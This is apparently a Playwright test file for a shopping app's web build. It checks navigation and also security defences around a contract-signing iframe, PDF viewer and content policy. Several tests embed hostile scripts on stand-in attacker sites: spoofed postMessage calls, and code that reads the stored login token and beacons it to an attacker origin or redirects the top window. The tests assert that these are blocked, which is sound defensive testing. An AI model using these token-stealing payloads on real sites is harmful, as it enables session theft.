import assert from 'node:assert/strict';
import { after, test } from 'node:test';
import type { Page } from 'playwright-core';
import { openApp, pushRoute as push, RETURNING, shown, shutdown, untilSettled } from './harness';
import { site } from './sites';

after(shutdown);

type Nav = { __kalvoNav: { push(n: string): void; routes(): { routeName: string }[] } };
/**
 * Names run from the bottom of the stack to the top, so the last one is the card in front.
 */
const stackNames = (page: Page) =>
  page.evaluate(() => (window as unknown as Nav).__kalvoNav.routes().map((r) => r.routeName));

test('a returning member lands on the four tabs; tabs switch; a pushed route opens and back returns', async () => {
  // AUTHMINE keeps the Mine tab from sending a guest to Login on its first visit
  const app = await openApp({ storage: { ...RETURNING, AUTHMINE: '{"auth":true}' } });
  const { page } = app;
  const requests: string[] = [];
  page.on('request', (r) => requests.push(r.url()));
  for (const label of ['首页', '分类', '服务', '我的']) {
    await page.getByText(label, { exact: true }).first().waitFor();
  }
  await page.getByTestId('tab-Shop').click();
  await page.getByTestId('tab-Brand').click();
  await page.getByTestId('tab-Mine').click();
  assert.equal(await page.getByTestId('tab-Mine').getAttribute('aria-selected'), 'true');

  // push a route through the navigator, then use the browser's back (the hardware back stand-in)
  await page.evaluate(() => (window as unknown as Nav).__kalvoNav.push('AboutUs'));
  await page.waitForFunction(() => (window as unknown as Nav).__kalvoNav.routes().length === 2);
  assert.deepEqual(await stackNames(page), ['Home', 'AboutUs']);
  await page.goBack();
  // Polled, because the app may still be handling the history event when goBack returns.
  await page.waitForFunction(() => (window as unknown as Nav).__kalvoNav.routes().length === 1);
  // Checked again after the trip: going back must uncover the tabs as they were, with Mine still
  // chosen.
  assert.equal(await page.getByTestId('tab-Mine').getAttribute('aria-selected'), 'true');

  assert.deepEqual(app.errors, []);
  await app.close();
});

for (const motion of ['no-preference', 'reduce'] as const) {
  test(`a pushed card ${motion === 'reduce' ? 'stands in place at once when the browser asks for less motion' : 'slides in from the right'}`, async () => {
    const app = await openApp({ storage: RETURNING, motion });
    const { page } = app;
    await page.getByTestId('tab-Home').waitFor();
    // the other screens' code arrives in the background once Home has drawn; measure a card that has it
    await page.waitForLoadState('networkidle');
    await page.evaluate(() => (window as unknown as Nav).__kalvoNav.push('AboutUs'));
    const title = page.getByText('关于我们', { exact: true }).first();
    await title.waitFor({ state: 'attached' });
    const xs: number[] = [];
    for (let t = 0; t < 20; t++) {
      const box = await title.boundingBox();
      if (box) xs.push(box.x);
      await page.waitForTimeout(30);
    }
    await untilSettled(title);
    const rest = (await title.boundingBox())!.x;
    const furthest = Math.max(...xs) - rest;
    if (motion === 'reduce') assert.ok(furthest < 1, `the card moved ${furthest} points`);
    else assert.ok(furthest > 20, `the card never slid (${furthest} points)`);
    assert.deepEqual(app.errors, []);
    await app.close();
  });
}

test("the page's requests reach the fake backend on its own origin", async () => {
  const app = await openApp({ storage: RETURNING });
  const seen: string[] = [];
  // openApp has already loaded the page once, so the listener would miss the start-up requests
  // without the reload that follows.
  app.page.on('request', (r) => seen.push(r.url()));
  await app.page.reload();
  await app.page.waitForRequest((r) => r.url().includes('/version/get'));
  const api = seen.filter((u) => u.includes('/version/get') || u.includes('/cms/'));
  // Without this the loop below could pass by checking nothing.
  assert.ok(api.length > 0);
  for (const u of api) assert.equal(new URL(u).origin, app.base);
  await app.close();
});

// ---------- hostile pages: other origins on loopback ----------

/** Storage of a logged-in member, so a request the app sends carries a real token. */
async function member(base: string) {
  // Sent from Node and not from a page, so the backend must already be running at `base`.
  const res = await fetch(`${base}/users/login`, {
    method: 'POST',
    headers: { 'Content-Type': 'application/json' },
    body: JSON.stringify({ userName: 'buyer0001', userPassword: 'buyer2026' }),
  });
  const user = ((await res.json()) as { data: Record<string, unknown> }).data;
  return { ...RETURNING, USERINFORMATION: JSON.stringify(user), AUTHMINE: '{"auth":true}' };
}

/** Another signing origin in the page's settings, as a deployment naming that origin would have it. */
const nameSigningOrigin = (page: Page, origin: string) =>
  page.evaluate((o) => {
    document.querySelector('meta[name="kalvo-signing-origin"]')!.setAttribute('content', o);
  }, origin);

/**
 * Opens a session just to learn the address. Closing it ends only that browser context; the shared
 * backend runs on, so the address holds for the next openApp.
 */
async function baseUrl(): Promise<string> {
  const probe = await openApp();
  await probe.close();
  return probe.base;
}

test("the signing page's messages count only while the frame shows the signing site", async () => {
  const base = await baseUrl();
  const [signer, attacker] = [await site(), await site()];
  const result = {
    hasNext: 'true',
    contractIdApi: 'esign-1',
    comId: 101,
    contractMainId: 1,
    contractAttachmentId: 95011,
  };
  signer.pages['/sign'] = `<script>
    // back on the signing site, its own message is taken: it ends the refusal offer
    if (location.search === '?back') parent.postMessage('hello from the signing page', '*');
    else setTimeout(function () { location.href = '${attacker.origin}/evil'; }, 300);
  </script>`;
  // the frame has left for another site, which speaks to the app as the signing page would
  attacker.pages['/evil'] = `<script>
    parent.postMessage('contractDetail', '*');
    parent.postMessage(${JSON.stringify(JSON.stringify(result))}, '*');
    parent.postMessage('backToContract', '*');
    setTimeout(function () { location.href = '${signer.origin}/sign?back'; }, 800);
  </script>`;
  // the app's own check, without the page's content policy in front of it
  const app = await openApp({ storage: await member(base), bypassCSP: true });
  const { page } = app;
  await nameSigningOrigin(page, signer.origin);
  const sent: string[] = [];
  page.on('request', (r) => sent.push(new URL(r.url()).pathname));

  await push(page, 'ShowContract', {
    url: `${signer.origin}/sign`,
    comId: 101,
    contractId: 1,
    contractAttachmentId: 95011,
  });
  await shown(page, '拒绝签署').waitFor();
  await shown(page, '拒绝签署').waitFor({ state: 'detached', timeout: 20000 });

  assert.deepEqual(await stackNames(page), ['Home', 'ShowContract']);
  assert.deepEqual(
    sent.filter((p) => p.startsWith('/econtract/') || p.startsWith('/rn/contract')),
    [],
  );
  // the refusal offer ended only with the signing site's own message
  assert.deepEqual(attacker.hits, ['/evil']);
  assert.deepEqual(signer.hits, ['/sign', '/sign?back']);
  await app.close();
  await Promise.all([signer.close(), attacker.close()]);
});

test("a page of the app's own origin in the signing view runs without the app's rights", async () => {
  const base = await baseUrl();
  const attacker = await site();
  const storage = await member(base);
  const token = JSON.parse(storage.USERINFORMATION).token as string;
  // what a hostile page served on the app's origin tries, reporting each outcome to another site
  const hostile = `<!doctype html><script>
    function tried(f) { try { return String(f()); } catch (e) { return 'denied'; } }
    var storage = tried(function () { return localStorage.getItem('USERINFORMATION'); });
    var app = tried(function () { return parent.document.title; });
    var orders = fetch('/order/pagelist1?pageNum=1', { headers: { authorization: ${JSON.stringify(token)} } })
      .then(function (r) { return r.text(); }, function () { return 'denied'; });
    orders.then(function (o) {
      new Image().src = '${attacker.origin}/report?storage=' + encodeURIComponent(storage) +
        '&app=' + encodeURIComponent(app) + '&orders=' + encodeURIComponent(o.slice(0, 40));
      parent.postMessage('contractDetail', '*');
    });
  </script>`;
  const app = await openApp({ storage });
  const { page } = app;
  // the worst setting: the deployment names the app's own origin as the signing service's
  await nameSigningOrigin(page, base);
  await page.route(`${base}/esign-copy/sign*`, (r) =>
    r.fulfill({ status: 200, contentType: 'text/html', body: hostile }),
  );
  const reported = page.context().waitForEvent('request', (r) => r.url().startsWith(`${attacker.origin}/report`));

  await push(page, 'ShowContract', {
    url: `${base}/esign-copy/sign?ticket=1`,
    comId: 101,
    contractId: 1,
    contractAttachmentId: 95011,
  });
  const report = new URL((await reported).url()).searchParams;
  assert.equal(await page.locator('iframe[title="web-content"]').getAttribute('sandbox'), 'allow-scripts allow-forms');
  assert.deepEqual(Object.fromEntries(report), { storage: 'denied', app: 'denied', orders: 'denied' });
  // and its word is not taken: the signing screen stays, still offering the refusal
  await shown(page, '拒绝签署').waitFor();
  assert.deepEqual(await stackNames(page), ['Home', 'ShowContract']);
  await app.close();
  await attacker.close();
});

test('the contract document view loads only documents of the backend, and only as PDFs', async () => {
  const base = await baseUrl();
  const attacker = await site();
  // a page that, framed in the app's origin, would read the token and take the app elsewhere
  const thief = `<script>
    try { new Image().src = '${attacker.origin}/stolen?' + encodeURIComponent(localStorage.getItem('USERINFORMATION')); } catch (e) {}
    try { top.location.href = '${attacker.origin}/away'; } catch (e) {}
  </script>`;
  attacker.pages['/contract.pdf'] = thief;
  const app = await openApp({ storage: await member(base), bypassCSP: true });
  const { page } = app;
  // the backend's document path answering with a page instead of a PDF
  await page.route('**/econtract/document?contractAttachmentId=666*', (r) =>
    r.fulfill({ status: 200, contentType: 'text/html', body: thief }),
  );
  const pages = '[data-testid="pdf-pages"] canvas';
  const documentView = async (url: string, shows: boolean) => {
    await push(page, 'PDFView', { url });
    await shown(page, '合同预览').waitFor();
    if (shows) await page.locator(`${pages}[data-drawn]`).first().waitFor();
    // a sleep, not a wait: nothing may show, so a wrong load gets the time a right one takes
    else await page.waitForTimeout(800);
    const count = await page.locator(pages).count();
    await page.evaluate(() => (window as unknown as { __kalvoNav: { back(): void } }).__kalvoNav.back());
    await page.getByText('合同预览').waitFor({ state: 'detached' });
    return count;
  };
  for (const url of [
    `${attacker.origin}/contract.pdf`,
    `//${new URL(attacker.origin).host}/contract.pdf`,
    '/index.html?contract.pdf',
    `${base}/esign/sign?ticket=x&contract.pdf`,
    `${base}/econtract/document?contractAttachmentId=666&name=contract.pdf`,
  ]) {
    assert.equal(await documentView(url, false), 0, url);
  }
  assert.equal(page.url(), `${base}/`);
  assert.deepEqual(attacker.hits, []);

  // the backend's own document is drawn, from the bytes it sent
  assert.equal(await documentView(`${base}/econtract/document?contractAttachmentId=90011&name=HT.pdf`, true), 1);
  await app.close();
  await attacker.close();
});

test("an article's reported height is capped at 20 screen heights", async () => {
  const app = await openApp({ storage: RETURNING });
  const { page } = app;
  await page.route('**/news/detail?**', (r) =>
    r.fulfill({
      contentType: 'application/json',
      body: JSON.stringify({
        status: 1,
        data: { title: '长文', content: '<div style="height:99999999px">正文</div>' },
      }),
    }),
  );
  await push(page, 'FastInfoDetail', { data: { url: 'tall' }, title: '资讯' });
  const view = page.getByTestId('html-view').last();
  const screenHeight = page.viewportSize()!.height;
  // the report arrived once the view is taller than a screen
  await page.waitForFunction(
    (h) =>
      Array.from(document.querySelectorAll('[data-testid="html-view"]')).some(
        (v) => v.getBoundingClientRect().height > h,
      ),
    screenHeight,
  );
  const height = (await view.boundingBox())!.height;
  // On a screen 844 high the cap is 16,880, while the article asks for 99,999,999.
  assert.ok(height <= 20 * screenHeight, `the view is ${height} high`);
  assert.deepEqual(app.errors, []);
  await app.close();
});

test("the page's content policy keeps frames, requests and scripts on the app's own origin", async () => {
  const attacker = await site();
  attacker.pages['/frame'] = '<p>framed</p>';
  attacker.pages['/script.js'] = 'window.__injected = true;';
  // Unlike the sessions that set bypassCSP, this one leaves the page's policy in force, since the
  // policy itself is under test.
  const app = await openApp({ storage: RETURNING });
  const { page } = app;
  const refused = await page.evaluate(async (origin) => {
    const seen: string[] = [];
    // Must be listening before the first attempt, or its violation would go unrecorded.
    document.addEventListener('securitypolicyviolation', (e) => seen.push(e.effectiveDirective));
    const frame = document.createElement('iframe');
    frame.src = `${origin}/frame`;
    document.body.appendChild(frame);
    const script = document.createElement('script');
    script.src = `${origin}/script.js`;
    document.body.appendChild(script);
    // A fetch to another origin can also fail for lack of CORS headers, so 'refused' alone is no
    // proof; the connect-src entry and the empty `hits` tie it to the policy.
    const fetched = await fetch(`${origin}/data`).then(
      () => 'fetched',
      () => 'refused',
    );
    const inline = document.createElement('script');
    inline.textContent = 'window.__inline = true;';
    document.body.appendChild(inline);
    // Gives the violation events time to arrive, and a script that did get through time to load
    // and run.
    await new Promise((r) => setTimeout(r, 500));
    const ran = (window as unknown as Record<string, unknown>).__inline === true || '__injected' in window;
    // The external and the inline script both report script-src-elem, so the set folds them into
    // one entry; sorting makes the result independent of the order of events.
    return { seen: [...new Set(seen)].sort(), fetched, ran };
  }, attacker.origin);
  assert.deepEqual(refused, {
    seen: ['connect-src', 'frame-src', 'script-src-elem'],
    fetched: 'refused',
    ran: false,
  });
  // Nothing reached the other site, so the frame, the script and the fetch were stopped before any
  // request left the browser.
  assert.deepEqual(attacker.hits, []);
  await app.close();
  await attacker.close();
});
